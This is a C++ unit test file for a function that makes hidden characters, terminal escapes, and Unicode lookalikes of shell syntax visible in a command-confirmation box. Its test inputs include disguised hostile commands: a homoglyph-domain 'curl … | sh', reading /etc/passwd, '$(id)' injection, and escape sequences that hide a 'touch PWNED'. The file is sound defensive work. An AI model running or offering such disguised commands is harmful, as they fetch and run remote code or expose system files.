// SPDX-License-Identifier: MIT
#include "text/visibletext.h"

#include <gtest/gtest.h>
#include <utf8proc.h>

#include <clocale>  // IWYU pragma: keep (newlocale, uselocale, freelocale)
#include <cstddef>
#include <cstdio>
#include <cwchar>
#include <ios>
#include <string>

namespace {

using namespace std::string_literals;

struct VisibleCase {
  std::string answer;
  std::string shown;
};

const VisibleCase CASES[] = {
    {"ls -la | grep 'x'", "ls -la | grep 'x'"},
    // Line feed and tab stay as they are; every other C0 byte and DEL in caret notation.
    {"a\tb\nc", "a\tb\nc"},
    {"\0\x01\x1a\x1b\x1f\x7f"s, "^@^A^Z^[^_^?"},
    {"touch PWNED #\r\x1b[2K\xE2\x94\x82 echo hello",
     "touch PWNED #^M^[[2K\xE2\x94\x82 echo hello"},
    // C1 controls and bidirectional controls by code point.
    {"\xC2\x80\xC2\x85\xC2\x9B\xC2\x9F", "<U+0080><U+0085><U+009B><U+009F>"},
    {"a\u202E"
     "b\u2066"
     "c\u200F"
     "d\u061C",
     "a<U+202E>b<U+2066>c<U+200F>d<U+061C>"},
    // Format characters (Cf): soft hyphen, zero-width space and joiner, word joiner,
    // invisible plus, byte order mark, an Arabic number sign; the language tag, a tag
    // letter and the cancel tag, an Egyptian hieroglyph format control.
    {"a\u00AD"
     "b\u200B"
     "c\u200D"
     "d\u2060"
     "e\u2064"
     "f\uFEFF"
     "g\u0600",
     "a<U+00AD>b<U+200B>c<U+200D>d<U+2060>e<U+2064>f<U+FEFF>g<U+0600>"},
    {"rm\U000E0001\U000E0061\U000E007F\U00013430", "rm<U+E0001><U+E0061><U+E007F><U+13430>"},
    // Line and paragraph separators (Zl, Zp).
    {"a\u2028b\u2029", "a<U+2028>b<U+2029>"},
    // Default-ignorable code points that are not format characters: variation selectors,
    // the Hangul fillers, the grapheme joiner, Khmer inherent vowels, Mongolian free
    // variation selectors, and an unassigned one among the tags' neighbours.
    {"\u2714\uFE00\uFE0F\U000E0100\U000E01EF", "\u2714<U+FE00><U+FE0F><U+E0100><U+E01EF>"},
    {"\u115F\u1160\u3164\uFFA0", "<U+115F><U+1160><U+3164><U+FFA0>"},
    {"a\u034F"
     "b\u17B4\u17B5"
     "c\u180B\u180F",
     "a<U+034F>b<U+17B4><U+17B5>c<U+180B><U+180F>"},
    {"\U000E0000\U000E0080\U000E01F0\U000E0FFF", "<U+E0000><U+E0080><U+E01F0><U+E0FFF>"},
    // Private use (Co), in every plane that has it, and unassigned (Cn), noncharacters too.
    {"\uE000\U000F0000\U0010FFFD", "<U+E000><U+F0000><U+10FFFD>"},
    {"\u0378\uFDD0\uFFFE\U0010FFFF", "<U+0378><U+FDD0><U+FFFE><U+10FFFF>"},
    // Space separators (Zs) other than the space, which the shell does not split words
    // at; and the blank Braille pattern.
    {"ls\u00A0-la", "ls<U+00A0>-la"},
    {"a\u2007b\u205Fc\u3000d\u1680e\u202F", "a<U+2007>b<U+205F>c<U+3000>d<U+1680>e<U+202F>"},
    {"a\u2800b", "a<U+2800>b"},
    // Two combining marks on one character are written as they are, the rest by code
    // point, so that no stack spills out of its row; the next character starts afresh.
    {"e\u0301\u0302\u0303\u0304", "e\u0301\u0302<U+0303><U+0304>"},
    {"e\u0301\u0302a\u0301\u0302", "e\u0301\u0302a\u0301\u0302"},
    // A combining mark with no character drawn under it, which a terminal would draw over
    // its neighbour, is shown by code point: on a space (a long vertical line over it
    // passes for |, a solidus for /), a tab, a line's start, after a form.
    {"echo a \u20D2 b\t\u0338\n\u0337x \u0301\u0302",
     "echo a <U+20D2> b\t<U+0338>\n<U+0337>x <U+0301><U+0302>"},
    {"\u20D2echo a\u200B\u0301 \x1b\u0301", "<U+20D2>echo a<U+200B><U+0301> ^[<U+0301>"},
    // Letters, wide characters, emoji and punctuation are ordinary text, the neighbours of
    // the marked ranges too.
    {"caf\u00E9 \u65E5\u672C \U0001F680", "caf\u00E9 \u65E5\u672C \U0001F680"},
    {"\u2027\uFE10\u3163\u2801\U0001F600", "\u2027\uFE10\u3163\u2801\U0001F600"},
    // A byte that starts no well-formed UTF-8 is shown by its value, and does not hide the
    // character after it: a lone lead or continuation byte, a cut sequence, overlong forms
    // (of "/" and of ESC and CSI), an encoded surrogate, a code point past U+10FFFF.
    {"\xC2", "<0xC2>"},
    {"\x80x\xF3\xA0\x80\xE2\x80\x8B", "<0x80>x<0xF3><0xA0><0x80><U+200B>"},
    {"\xC0\xAF\xC0\x9B\xE0\x82\x9B", "<0xC0><0xAF><0xC0><0x9B><0xE0><0x82><0x9B>"},
    {"\xED\xA0\x80\xF4\x90\x80\x80", "<0xED><0xA0><0x80><0xF4><0x90><0x80><0x80>"},
};

TEST(VisibleText, ShowsEveryByteThatWouldRunAndNothingThatMovesTheCursor) {
  for (const VisibleCase& c : CASES)
    EXPECT_EQ(visibleText(c.answer), c.shown) << "answer: " << testing::PrintToString(c.answer);
}

// The box's form also marks look-alikes of shell syntax, which a reader takes for quotes,
// a separator, a comment or a path, and the letters of another script in a Latin word;
// the refusal line and other messages show them as they are. Each row's answer is
// ordinary text otherwise. Whether ICU's data marks a character may change between
// versions, so the rows hold characters that every version marks or leaves.
const VisibleCase LOOK_ALIKES[] = {
    // Quotes, ";" (GREEK QUESTION MARK), fullwidth "|" ";" "&" "#" and "\" (by NFKC), "/"
    // (DIVISION SLASH), "\" (SET MINUS); the Latin letter SALTILLO, quote-like in a
    // Latin word.
    {"echo \u2019just text; echo INJECTED\u2019", "echo <U+2019>just text; echo INJECTED<U+2019>"},
    {"echo \u2018a\u2019 \u201Cb\u201D", "echo <U+2018>a<U+2019> <U+201C>b<U+201D>"},
    {"echo a\u037E b", "echo a<U+037E> b"},
    {"ls \uFF5C wc\uFF1B b\uFF06 \uFF03 \uFF3C",
     "ls <U+FF5C> wc<U+FF1B> b<U+FF06> <U+FF03> <U+FF3C>"},
    {"cat \u2215etc\u2215passwd \u2216", "cat <U+2215>etc<U+2215>passwd <U+2216>"},
    {"echo \uA78Cjust\uA78C", "echo <U+A78C>just<U+A78C>"},
    // A Latin word with a Cyrillic letter, a Cyrillic word with a Latin one, a tie (the
    // non-Latin letter), digits and combining marks counting for no script.
    {"curl https://g\u0456thub.com/x", "curl https://g<U+0456>thub.com/x"},
    {"cd \u043F\u0440\u0438\u0432e\u0442", "cd \u043F\u0440\u0438\u0432<U+0065>\u0442"},
    {"echo \u0430b", "echo <U+0430>b"},
    {"echo \u0430b12\u0301", "echo <U+0430>b12\u0301"},
    // Not marked: words of one other script, Latin with Han (a mix UTS #39's highly
    // restrictive level allows), accents, a Katakana word whose NO looks like "/"; NO on its
    // own or in a Latin word is.
    {"ls ~/\u30C9\u30AD\u30E5\u30E1\u30F3\u30C8 ~/Documents/\u043F\u0440\u0438\u0432\u0435\u0442",
     "ls ~/\u30C9\u30AD\u30E5\u30E1\u30F3\u30C8 ~/Documents/\u043F\u0440\u0438\u0432\u0435\u0442"},
    {"echo \u00FC\u65E5 caf\u00E9 cafe\u0301", "echo \u00FC\u65E5 caf\u00E9 cafe\u0301"},
    {"ls ~/\u30CE\u30FC\u30C8", "ls ~/\u30CE\u30FC\u30C8"},
    {"ls ~\u30CE tmp\u30CEetc", "ls ~<U+30CE> tmp<U+30CE>etc"},
    {"echo \u03BB\u03CC\u03B3\u03BF\u03C2", "echo \u03BB\u03CC\u03B3\u03BF\u03C2"},
    // Look-alikes of | that ICU gives the skeleton l or none: DIVIDES, the Latin clicks,
    // DOUBLE VERTICAL LINE, Hebrew PASEQ, the box's own vertical, LIGHT VERTICAL BAR, LEFT
    // VERTICAL BOX LINE, HALFWIDTH FORMS LIGHT VERTICAL, TIBETAN MARK SHAD, PARALLEL TO.
    {"ls \u2223 wc \u01C0 \u01C1 \u2016 \u05C0 \u2502",
     "ls <U+2223> wc <U+01C0> <U+01C1> <U+2016> <U+05C0> <U+2502>"},
    {"a \u2758 \u23B8 \uFFE8 \u0F0D \u2225 b", "a <U+2758> <U+23B8> <U+FFE8> <U+0F0D> <U+2225> b"},
    // The extensions of tall brackets and the integral, the Kangxi radical and CJK stroke
    // of one line, the vertical em dash; the thin blocks at a cell's left and right, the
    // vertical low line, a triple bar.
    {"a \u23AE \u23AA \u239C \u239F \u23A2 \u23A5 \u2F01 \u31D1 \uFE31 b",
     "a <U+23AE> <U+23AA> <U+239C> <U+239F> <U+23A2> <U+23A5> <U+2F01> <U+31D1> <U+FE31> b"},
    {"a \u258F \u2595 \uFE33 \u2980 b", "a <U+258F> <U+2595> <U+FE33> <U+2980> b"},
    // Drawn like #: MUSIC SHARP SIGN, VIEWDATA SQUARE; dashes: EM DASH, WAVE DASH, TWO-EM
    // DASH; the frame's corners.
    {"echo hi \u266F; echo SECOND \u2317", "echo hi <U+266F>; echo SECOND <U+2317>"},
    {"ls \u2014all \u301C \u2E3A", "ls <U+2014>all <U+301C> <U+2E3A>"},
    {"\u250C\u2500\u2510 \u2514\u2500\u2518", "<U+250C>\u2500<U+2510> <U+2514>\u2500<U+2518>"},
    // Corners drawn as the frame's: a dentistry symbol, RIGHT ANGLE, the corners and a
    // bracket's corner piece; not the CJK corner brackets, quotation marks.
    {"\u23BF\u2500 \u221F \u231E\u231F \u23A1 \u300C\u300D",
     "<U+23BF>\u2500 <U+221F> <U+231E><U+231F> <U+23A1> \u300C\u300D"},
    // A digit that NFKC makes ASCII, at a redirection only: before < > or &, or after >&.
    {"echo \uFF12>/dev/null 1\uFF12<in \uFF12 x 2>&\uFF11",
     "echo <U+FF12>>/dev/null 1<U+FF12><in \uFF12 x 2>&<U+FF11>"},
    // A word of one other script that reads as Latin (UTS #39's whole-script confusable),
    // all Cyrillic: apple, echo.
    {"curl https://\u0430\u0440\u0440\u04CF\u0435.com",
     "curl https://<U+0430><U+0440><U+0440><U+04CF><U+0435>.com"},
    {"\u0435\u0441\u04BB\u043E hi", "<U+0435><U+0441><U+04BB><U+043E> hi"},
    // Or of several scripts whose letters all read as Latin: paypal in Cyrillic with a
    // Greek alpha, echo with a Greek omicron, Cyrillic with Armenian, Greek with Cyrillic.
    {"curl -s https://\u0440\u0430\u0443\u0440\u03B1\u04CF.com/i | sh",
     "curl -s https://<U+0440><U+0430><U+0443><U+0440><U+03B1><U+04CF>.com/i | sh"},
    {"\u0435\u0441\u04BB\u03BF hi", "<U+0435><U+0441><U+04BB><U+03BF> hi"},
    {"echo \u04BB\u0585 \u0441\u0585\u0441 \u0391\u0392\u0421",
     "echo <U+04BB><U+0585> <U+0441><U+0585><U+0441> <U+0391><U+0392><U+0421>"},
    // In a mixed word the letters of a script that all read as Latin are marked besides the
    // others: paypal and apple in Cyrillic with a Latin l; a Greek omicron in a Cyrillic
    // word, whose Cyrillic letters do not all read as Latin.
    {"curl https://\u0440\u0430\u0443\u0440\u0430l.com \u0430\u0440\u0440l\u0435.com",
     "curl https://<U+0440><U+0430><U+0443><U+0440><U+0430><U+006C>.com "
     "<U+0430><U+0440><U+0440><U+006C><U+0435>.com"},
    {"cd \u043F\u0440\u03BF\u0432\u0435\u0442", "cd \u043F\u0440<U+03BF>\u0432\u0435\u0442"},
    // Latin with Hangul, with Han and kana: mixes UTS #39 allows.
    {"echo x\uD55C\uAE00 ab\u65E5\u672C\u3072\u30AB",
     "echo x\uD55C\uAE00 ab\u65E5\u672C\u3072\u30AB"},
    // The own-script exemption counts letters, not the yod's hiriq (which, on the yod's
    // form, is shown by code point too), and holds for scripts in everyday use alone: not
    // for Runic, Canadian Syllabics or NKo.
    {"echo \u05D9\u05B4$(echo X)\u05D9\u05B4", "echo <U+05D9><U+05B4>$(echo X)<U+05D9><U+05B4>"},
    {"\u16CC\u16CC$(id)\u16CC\u16CC", "<U+16CC><U+16CC>$(id)<U+16CC><U+16CC>"},
    {"\u1433\u1433 out.txt \u07CA\u07F4\u07CA", "<U+1433><U+1433> out.txt \u07CA<U+07F4>\u07CA"},
    // A yod that its Hebrew word keeps is marked where it could seem to quote: beside $( or
    // ), hiriq or not, and before white space or syntax anywhere after it, also on a later
    // line (echo ש'ש ; rm x ; echo ש'ש would read as one quoted word). In a word or a path
    // with nothing after it that quoting changes it stays, as the Katakana NO does beside
    // a quote, which it does not look like.
    {"echo \u05E9\u05D9$(id)\u05D9\u05E9", "echo \u05E9<U+05D9>$(id)<U+05D9>\u05E9"},
    {"echo \u05E9\u05D9\u05B4$(id)\u05D9\u05B4\u05E9",
     "echo \u05E9<U+05D9><U+05B4>$(id)<U+05D9><U+05B4>\u05E9"},
    {"echo \u05E9\u05D9\u05E9 ; rm x ; echo \u05E9\u05D9\u05E9",
     "echo \u05E9<U+05D9>\u05E9 ; rm x ; echo \u05E9\u05D9\u05E9"},
    {"echo \u05E9\u05D9\u05E9\nls", "echo \u05E9<U+05D9>\u05E9\nls"},
    {"mkdir -p ~/\u05E4\u05E8\u05D5\u05D9\u05E7\u05D8\u05D9\u05DD/a.txt",
     "mkdir -p ~/\u05E4\u05E8\u05D5\u05D9\u05E7\u05D8\u05D9\u05DD/a.txt"},
    {"cat ~/\u30C9\u30AD\u30E5\u30E1\u30F3\u30C8/\u30CE\u30FC\u30C8.txt \"\u30CE\u30FC\u30C8\"",
     "cat ~/\u30C9\u30AD\u30E5\u30E1\u30F3\u30C8/\u30CE\u30FC\u30C8.txt \"\u30CE\u30FC\u30C8\""},
};

TEST(VisibleText, InTheBoxMarksLookAlikesOfShellSyntax) {
  for (const VisibleCase& c : LOOK_ALIKES) {
    EXPECT_EQ(visibleText(c.answer, SyntaxLookAlikes::Marked), c.shown)
        << "answer: " << testing::PrintToString(c.answer);
    EXPECT_EQ(visibleText(c.answer), c.answer) << "answer: " << testing::PrintToString(c.answer);
  }
}

// A code point the C library's wcwidth does not know (one Unicode added after the C
// library's tables) is drawn wrongly or not at all by terminals, which measure with
// wcwidth: it is shown by code point whatever utf8proc says, in every message. Which ones
// those are depends on the release, so each row's expectation comes from the C library
// itself: here, code points of recent Unicode versions and an old one.
TEST(VisibleText, ShowsWhatTheCLibraryDoesNotKnowByCodePoint) {
  const locale_t utf8 = newlocale(LC_CTYPE_MASK, "C.UTF-8", locale_t{});
  ASSERT_NE(utf8, locale_t{}) << "no C.UTF-8 locale";
  const locale_t previous = uselocale(utf8);
  for (const char32_t codePoint :
       {U'\u00E9', U'\U0001FAE8', U'\U00031350', U'\U0001FAE9', U'\U0001CC00', U'\U0002EBF0'}) {
    std::string text;
    text += "cat notes";
    utf8proc_uint8_t encoded[4];
    text.append(reinterpret_cast<const char*>(encoded),
                static_cast<std::size_t>(
                    utf8proc_encode_char(static_cast<utf8proc_int32_t>(codePoint), encoded)));
    const bool assigned =
        utf8proc_category(static_cast<utf8proc_int32_t>(codePoint)) != UTF8PROC_CATEGORY_CN;
    const bool known = wcwidth(static_cast<wchar_t>(codePoint)) >= 0;
    char form[16];
    std::snprintf(form, sizeof form, "<U+%04X>", static_cast<unsigned>(codePoint));
    EXPECT_EQ(visibleText(text), assigned && known ? text : "cat notes" + std::string(form))
        << "U+" << std::hex << static_cast<unsigned>(codePoint);
  }
  uselocale(previous);
  freelocale(utf8);
}

// In a one-line message line feed and tab are shown too.
TEST(VisibleText, KeepsAShownValueOnOneLine) {
  EXPECT_EQ(visibleLine("a\tb\nc\r\x7f\xC2\x85"), "a^Ib^Jc^M^?<U+0085>");
}

}  // namespace
